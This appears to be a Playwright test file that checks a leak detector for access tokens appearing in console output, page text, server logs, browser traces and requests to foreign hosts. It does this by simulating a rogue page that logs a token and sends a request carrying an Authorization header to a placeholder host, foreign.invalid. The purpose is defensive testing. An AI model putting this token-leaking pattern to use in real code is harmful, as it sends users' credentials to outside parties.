// The watch every journey runs under must itself be trusted: over a browser of its own, a
// credential put where it must not be is found and named, and never shown whole.
import { readFileSync } from 'node:fs';
import { DEMO, expect, test } from './fixtures';
import { LeakWatch, scanText } from './leakWatch';
import { expectSignedIn, logIn } from './pages/signIn';
import { zipEntries } from './zipEntries';

test('a token in a console line, a log line or the page text, or sent abroad, is found and named', async ({
  browser,
  server,
}) => {
  const watch = new LeakWatch();
  watch.addOwnOrigin(server.url);
  const context = await browser.newContext();
  watch.watchContext(context);
  try {
    const app = await context.newPage();
    await app.goto(`${server.url}/login`);
    await logIn(app, DEMO.username, DEMO.password);
    await expectSignedIn(app);
    // The app's own road, with its sign-in, is clean.
    await watch.scanPage(app, 'at home');
    expect(await watch.findings()).toEqual([]);
    const access = [...watch.tokens].find(([, label]) => label.startsWith('the access'))?.[0];
    expect(access, 'the access token seen in the sign-in answer').toMatch(/^eyJ/);

    // A page without the app's policy, so nothing stops the requests before they leave.
    const rogue = await context.newPage();
    await rogue.setContent('<p>signed in</p>');
    await rogue.evaluate((token) => {
      console.log('session', token);
      console.debug({ user: { token: { access: token } } });
      console.log('data:image/png;base64,AAAAeyJAAAA+/AAAA==');
      document.body.append(`Authorization: Bearer ${token.slice(3, 9)}`);
      void fetch('https://foreign.invalid/api/', { headers: { Authorization: 'x' } }).catch(
        () => undefined,
      );
      void fetch('http://plain.invalid/').catch(() => undefined);
    }, access!);
    // Both requests are seen once they leave, however busy the machine.
    await expect
      .poll(async () => (await watch.findings()).filter((line) => line.startsWith('a request')))
      .toHaveLength(2);
    await watch.scanPage(rogue, 'of the rogue page');
    watch.serverLog(`{"msg":"incoming request","url":"/api/users/me/?t=${access}"}`);

    const found = await watch.findings();
    for (const expected of [
      /^a request to https:\/\/foreign\.invalid carried an Authorization header$/,
      /^a request went in plain http to http:\/\/plain\.invalid, off this machine$/,
      /^a console line on .*: the access token issued by \/api\/token\/ \(eyJ/,
      /^a console line on .*: a JWT \(eyJ/,
      /^the page text of the rogue page \(.*\): a bearer header/,
      /^a companion-server log line: the access token issued by \/api\/token\//,
    ]) {
      expect(
        found.some((line) => expected.test(line)),
        String(expected),
      ).toBe(true);
    }
    // Picture data may hold the three letters by chance; without a JWT's dot it is no finding.
    expect(found.filter((line) => line.includes('(eyJAAAA'))).toEqual([]);
    // A failure message names where, and shows no more of a token than its first letters.
    for (const line of found) expect(line).not.toContain(access!.slice(0, 20));
    expect((await watch.figures()).foreignOriginsWithToken).toBe(1);
  } finally {
    await context.close();
  }
});

test('a kept trace of a signed-in page holds the bearer header, which is why traces stay off', async ({
  browser,
  server,
}) => {
  const context = await browser.newContext();
  try {
    await context.tracing.start({ snapshots: true });
    const page = await context.newPage();
    await page.goto(`${server.url}/login`);
    await logIn(page, DEMO.username, DEMO.password);
    await expectSignedIn(page);
    const file = test.info().outputPath('trace.zip');
    await context.tracing.stop({ path: file });
    const entries = zipEntries(readFileSync(file));
    expect(entries.map((entry) => entry.name)).toContain('trace.network');
    const found = entries.flatMap((entry) => scanText(entry.name, entry.data.toString('latin1')));
    expect(found.some((line) => line.startsWith('trace.network: a bearer header'))).toBe(true);
  } finally {
    await context.close();
  }
});
